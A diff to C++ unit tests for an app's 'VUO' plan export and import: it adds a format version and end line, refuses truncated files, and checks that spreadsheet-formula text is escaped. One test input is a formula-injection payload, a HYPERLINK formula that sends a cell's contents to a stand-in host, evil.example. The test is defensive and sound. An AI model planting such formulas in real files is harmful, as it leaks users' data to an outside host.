@@ -36,6 +36,7 @@ TEST(ExportVUO, WritesTheFileLineByLine) {
   rows[1].diaryText = "line 1\nline 2";
   EXPECT_EQ(exportVUO("My, plan", setup, rows),
             "# Vuoplan (VUO) Export\n"
+            "# Format,2\n"
             "# ScheduleName,My  plan\n"
             "# Setup\n"
             "startDate,2026-03-01\n"
@@ -55,10 +56,11 @@ TEST(ExportVUO, WritesTheFileLineByLine) {
             "# ROWS\n"
             "id,date,dosesPerDay,reductionPercent,comment,diaryText\n"
             "0,2026-02-28,2,0,\"Initial Amount\",\"\"\n"
-            "1,2026-03-01,2,5,\"a,\"\"b\"\"\\\\c\\nd\",\"line 1\\nline 2\"");
-  // A plan without rows is the 19 lines of its header.
+            "1,2026-03-01,2,5,\"a,\"\"b\"\"\\\\c\\nd\",\"line 1\\nline 2\"\n"
+            "# END");
+  // A plan without rows is the 20 lines of its header and the end line.
   const std::string empty = exportVUO("", setup, {});
-  EXPECT_EQ(std::count(empty.begin(), empty.end(), '\n'), 18);
+  EXPECT_EQ(std::count(empty.begin(), empty.end(), '\n'), 20);
   EXPECT_NE(empty.find("# ScheduleName,\n"), std::string::npos);
   // A line break in a name cannot start a line of its own.
   EXPECT_NE(exportVUO("a\ninitialActiveDose,99", setup, {})
@@ -297,6 +299,98 @@ TEST(ParseVUOFile, NoFileTakesMoreThanAPlansWorth) {
   EXPECT_EQ(wide.plan.rows.size(), 1u);
   EXPECT_EQ(parseVUOFile(std::string(5000000, '\n'), clock, kBritish).refusal,
             "The file is empty.");
+}
+
+// A file written to a disk that ran full, or copied only in part, ends
+// before its end line: refused, wherever it was cut, while a file of an
+// earlier version, which never had that line, is read as before.
+TEST(ParseVUOFile, AFileCutShortIsRefused) {
+  testing::FixedClock clock;
+  CheckIns checkIns;
+  checkIns.symptoms = {"anxiety"};
+  CheckIn entry;
+  entry.date = {2026, 3, 2};
+  entry.note = "slept well";
+  checkIns.entries.push_back(entry);
+  const std::string whole = exportVUO("Mine", setupStarting("2026-03-01"),
+                                      *generateRows(setupStarting("2026-03-01")), checkIns);
+  ASSERT_TRUE(parseVUOFile(whole, clock, kBritish).holdsPlan());
+  const struct {
+    const char* name;
+    std::size_t length;
+    const char* lastLine;
+  } cuts[] = {
+      {"in a row", whole.find("\n20,") + 8, "line 41"},
+      {"after the rows", whole.find("\n# CHECKINS"), "line 74"},
+      {"in a check-in", whole.find("slept"), "line 77"},
+      {"without the end line", whole.size() - 6, "line 77"},
+      {"in the end line", whole.size() - 1, "line 78"},
+  };
+  for (const auto& cut : cuts) {
+    const FileReading file = parseVUOFile(whole.substr(0, cut.length), clock, kBritish);
+    EXPECT_EQ(file.refusal, "The file is cut short: it stops at " + std::string(cut.lastLine) +
+                                " without its last line (# END), so part of the plan is missing. "
+                                "It was not saved completely; an earlier copy of it may be whole.")
+        << cut.name;
+  }
+  EXPECT_FALSE(parseVUOFile(whole + "\n0,2026-02-28", clock, kBritish).holdsPlan());
+  EXPECT_TRUE(parseVUOFile(whole + "\n\n", clock, kBritish).holdsPlan());
+  std::string earlier = whole.substr(0, whole.find("\n# CHECKINS"));
+  earlier.erase(earlier.find("# Format,2\n"), 11);
+  const FileReading read = parseVUOFile(earlier, clock, kBritish);
+  EXPECT_TRUE(read.holdsPlan());
+  EXPECT_EQ(read.plan.rows.size(), 54u);
+}
+
+// A received file's texts cannot become formulas when the file is opened in
+// a spreadsheet, and they come back exactly.
+TEST(ExportVUO, WritesSpreadsheetFormulasAsText) {
+  testing::FixedClock clock;
+  const std::string texts[] = {
+      "=HYPERLINK(\"http://evil.example/?leak=\"&A2,\"Click for help\")",
+      "+1+1",
+      "-5 mg",
+      "@SUM(A1)",
+      "\tindented",
+      "\\'marked already",
+      "=",
+      "fine = 1+1",
+  };
+  vuo::Setup setup = setupStarting("2026-03-01");
+  setup.dateFormat = "=1+1";
+  Rows rows = *generateRows(setup);
+  rows.resize(std::size(texts));
+  CheckIns checkIns;
+  checkIns.symptoms = {"=1+1", "@calm"};
+  for (std::size_t i = 0; i < std::size(texts); ++i) {
+    rows[i].comment = texts[i];
+    rows[i].diaryText = texts[std::size(texts) - 1 - i];
+    CheckIn entry;
+    entry.date = {2026, 3, static_cast<int>(i + 1)};
+    entry.note = texts[i];
+    checkIns.entries.push_back(entry);
+  }
+  const std::string file = exportVUO("-My plan", setup, rows, checkIns);
+  // No cell of any line begins with a formula's first character.
+  std::size_t start = 0;
+  while (start < file.size()) {
+    const std::size_t end = std::min(file.find('\n', start), file.size());
+    for (const std::string& cell : parseCsvLine(std::string_view(file).substr(start, end - start)))
+      EXPECT_TRUE(cell.empty() || std::string_view("=+-@\t").find(cell[0]) == std::string::npos)
+          << cell;
+    start = end + 1;
+  }
+  EXPECT_NE(file.find("# ScheduleName,\\'-My plan\n"), std::string::npos);
+  const FileReading read = parseVUOFile(file, clock, kBritish);
+  ASSERT_TRUE(read.holdsPlan()) << read.refusal;
+  EXPECT_EQ(read.planName, "-My plan");
+  EXPECT_EQ(read.plan.setup.dateFormat, "=1+1");
+  EXPECT_EQ(read.plan.checkIns.symptoms, checkIns.symptoms);
+  for (std::size_t i = 0; i < std::size(texts); ++i) {
+    EXPECT_EQ(read.plan.rows[i].comment, texts[i]);
+    EXPECT_EQ(read.plan.rows[i].diaryText, texts[std::size(texts) - 1 - i]);
+    EXPECT_EQ(read.plan.checkIns.entries[i].note, texts[i]);
+  }
 }
 
 TEST(ParseVUOFile, KeepsThePlansOwnName) {
